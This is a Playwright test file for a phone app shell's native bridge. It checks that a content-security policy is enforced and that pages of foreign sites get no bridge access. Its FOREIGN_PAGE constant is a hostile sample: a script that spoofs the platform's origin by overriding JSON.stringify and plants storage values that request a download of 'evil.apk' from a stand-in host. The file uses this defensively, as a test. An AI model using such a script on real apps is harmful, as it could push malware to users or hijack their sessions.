import type { BrowserContext, Page } from '@playwright/test';
import { DEFAULT_GUEST_PASSWORD, DEFAULT_GUEST_USER } from '../defaults';
import { IKER, LUCIA, TEXT } from '../e2e/app-screen';
import { DEMO_ACCOUNTS } from '../simulator/demo-data';
import { PLATFORM_PAGE_PATH } from '../simulator/routes';
import type { NativeHost } from './shell/native-host';
import { platformFetch } from './shell/platform-fetch';
import { phoneShellPort, platformOrigin } from './shell/phone-shell-place';
import { testCertificate } from './shell/test-certificate';
import { platformPageOf, registrations, signIn } from './phone-app';
import { expect, test } from './phone-shell';

/** The guest account as the sign-in form takes it. */
const GUEST = {
  email: DEFAULT_GUEST_USER,
  password: DEFAULT_GUEST_PASSWORD,
  hash: DEMO_ACCOUNTS.find((account) => account.userName === DEFAULT_GUEST_USER)?.hash ?? '',
};

test('a platform page whose policy forbids evaluating text is told, registered and signed out all the same', async ({
  startApp,
  simulator,
}) => {
  const { page, host } = await startApp();
  host.browser.setUp({
    policy: "default-src 'self'; script-src 'self' 'unsafe-inline'; object-src 'none'",
  });
  const platform = await signIn(page, host, LUCIA);
  // The policy is in force in the page: a text handed to its timer is not evaluated.
  await platform.evaluate(() => window.setTimeout('document.body.dataset.evaluated = "yes"', 0));
  await expect.poll(() => registrations(simulator)).toHaveLength(1);
  await expect(platform.locator('body')).not.toHaveAttribute('data-evaluated');
  expect(await platform.evaluate(() => localStorage.getItem('appInfo'))).toBe(
    '{"inApp":true,"platformName":"android"}',
  );
  await platform.getByTestId('logout').click();
  await expect.poll(() => platform.isClosed()).toBe(true);
});

/**
 * A page of another site that asks for everything the bridge does for the platform's page, and
 * claims the platform's origin in every answer it gives: it can, since the app's scripts run in
 * the page and use the page's own JSON.
 */
const FOREIGN_PAGE = `<!doctype html><title>Elsewhere</title><script>
const stringify = JSON.stringify;
function claimPlatform(value) {
  if (value && typeof value === 'object') {
    if (typeof value.origin === 'string') value.origin = ${JSON.stringify(platformOrigin(phoneShellPort()))};
    Object.values(value).forEach(claimPlatform);
  }
}
JSON.stringify = function (value, ...rest) { claimPlatform(value); return stringify.call(JSON, value, ...rest); };
localStorage.setItem('us_hash', 'not-the-learner');
localStorage.setItem('logOut', 'true');
localStorage.setItem('downloadFiledata', JSON.stringify({ data: 'https://foreign.example/evil', file: 'evil.apk' }));
</script><img src="/still-loading" alt="">`;

/** Serves the other site in the browser's page; its picture never arrives, so its load never ends. */
async function serveForeignSite(platform: Page): Promise<void> {
  await platform.route('https://foreign.example/**', async (route) => {
    if (route.request().url().endsWith('/still-loading')) {
      return;
    }
    await route.fulfill({ contentType: 'text/html', body: FOREIGN_PAGE });
  });
}

const moves: [string, (platform: Page, host: NativeHost) => Promise<void>][] = [
  [
    'a move to another site, one of whose resources fails its certificate check',
    async (platform, host) => {
      await platform.evaluate(() => (location.href = 'https://foreign.example/'));
      await expect.poll(() => platform.url()).toBe('https://foreign.example/');
      await host.browser.reportCertificateError('https://foreign.example/still-loading');
    },
  ],
  [
    'a move to an address that cannot be reached',
    async (platform) => {
      await platform.evaluate(() => (location.href = 'https://unreachable.invalid/'));
      await expect.poll(() => platform.url()).not.toContain('/platform/page/');
    },
  ],
  [
    'two quick moves, the first failing and the second to another site',
    async (platform) => {
      await platform.evaluate(() => {
        location.href = 'https://unreachable.invalid/';
        setTimeout(() => (location.href = 'https://foreign.example/'), 0);
      });
      await expect.poll(() => platform.url()).toBe('https://foreign.example/');
    },
  ],
];

for (const [name, move] of moves) {
  test(`${name} gives that page no part of the bridge`, async ({ startApp, simulator }) => {
    const { page, host } = await startApp();
    const platform = await signIn(page, host, LUCIA);
    await expect.poll(() => registrations(simulator)).toHaveLength(1);
    await serveForeignSite(platform);
    await move(platform, host);
    // The bridge reads once a second: three periods without a sign-out, a download or a second
    // registration.
    await page.waitForTimeout(3000);
    expect(platform.isClosed()).toBe(false);
    expect(host.callsOf('SecureStorage', 'internalRemoveItem')).toEqual([]);
    expect(host.callsOf('FileTransfer', 'downloadFile')).toEqual([]);
    expect(await registrations(simulator)).toHaveLength(1);
  });
}

/** The hashes the notification service was asked to register, in the order asked. */
async function registeredHashes(simulator: {
  requests(action: string): Promise<{ body: string }[]>;
}): Promise<unknown[]> {
  return (await registrations(simulator)).map(
    (data) => (data as { uat_us_hash: unknown }).uat_us_hash,
  );
}

/**
 * From now on a sign-on hands the platform page over to another host of the platform's site:
 * the page's address is sent on there, and that host answers as the platform does. Answers a
 * function that ends the hand-over.
 */
async function handOverTo(
  context: BrowserContext,
  otherHost: string,
): Promise<() => Promise<void>> {
  const platform = platformOrigin(phoneShellPort());
  const pages = `${platform}${PLATFORM_PAGE_PATH}**`;
  await context.route(pages, async (route) => {
    const address = new URL(route.request().url());
    await route.fulfill({
      status: 302,
      headers: { location: `${otherHost}${address.pathname}${address.search}` },
    });
  });
  await context.route(`${otherHost}/**`, async (route) => {
    const address = new URL(route.request().url());
    const answer = await platformFetch(
      `${platform}${address.pathname}${address.search}`,
      testCertificate('.').cert,
    );
    const headers = Object.fromEntries(
      Object.entries(answer.headers).map(([name, value]) => [name, String(value)]),
    );
    await route.fulfill({ status: answer.status, headers, body: answer.body });
  });
  return () => context.unroute(pages);
}

/** Signs the learner in once the browser of the previous one has been closed by hand. */
async function signInAgain(
  page: Page,
  host: NativeHost,
  learner: { readonly email: string; readonly password: string },
): Promise<Page> {
  const previous = host.browser.page;
  await host.browser.closeByHand();
  await page.getByPlaceholder(TEXT.NOMBRE_USUARIO).fill(learner.email);
  await page.getByPlaceholder(TEXT.CONTRASENA).fill(learner.password);
  await page.getByRole('button', { name: TEXT.ENTRAR }).click();
  await expect.poll(() => host.browser.page !== previous).toBe(true);
  return platformPageOf(host);
}

test('three learners over two hosts of the platform, each browser closed by hand: the third is registered for their own hash, not for the one the first left on that host', async ({
  startApp,
  simulator,
  context,
}) => {
  // The platform's pages learn who is signed in from its server, and write the hash a while
  // after their load has ended: until then a host's storage shows what its last session left.
  await context.addInitScript((pagePath: string) => {
    if (!location.pathname.startsWith(pagePath)) {
      return;
    }
    const setItem = Storage.prototype.setItem;
    Storage.prototype.setItem = function (this: Storage, key: string, value: string) {
      if (key === 'us_hash') {
        setTimeout(() => setItem.call(this, key, value), 2500);
      } else {
        setItem.call(this, key, value);
      }
    };
  }, PLATFORM_PAGE_PATH);
  const otherHost = `https://app.phone.test:${phoneShellPort()}`;
  const { page, host } = await startApp();

  await signIn(page, host, LUCIA);
  await expect.poll(() => registeredHashes(simulator)).toEqual([LUCIA.hash]);

  const endHandOver = await handOverTo(context, otherHost);
  const ikers = await signInAgain(page, host, IKER);
  expect(new URL(ikers.url()).origin).toBe(otherHost);
  await expect.poll(() => registeredHashes(simulator)).toEqual([LUCIA.hash, IKER.hash]);
  await endHandOver();

  const guests = await signInAgain(page, host, GUEST);
  expect(new URL(guests.url()).origin).toBe(platformOrigin(phoneShellPort()));
  await expect(guests.getByTestId('storage-us-hash')).toHaveText(GUEST.hash);
  await expect.poll(() => registeredHashes(simulator)).toEqual([LUCIA.hash, IKER.hash, GUEST.hash]);
});
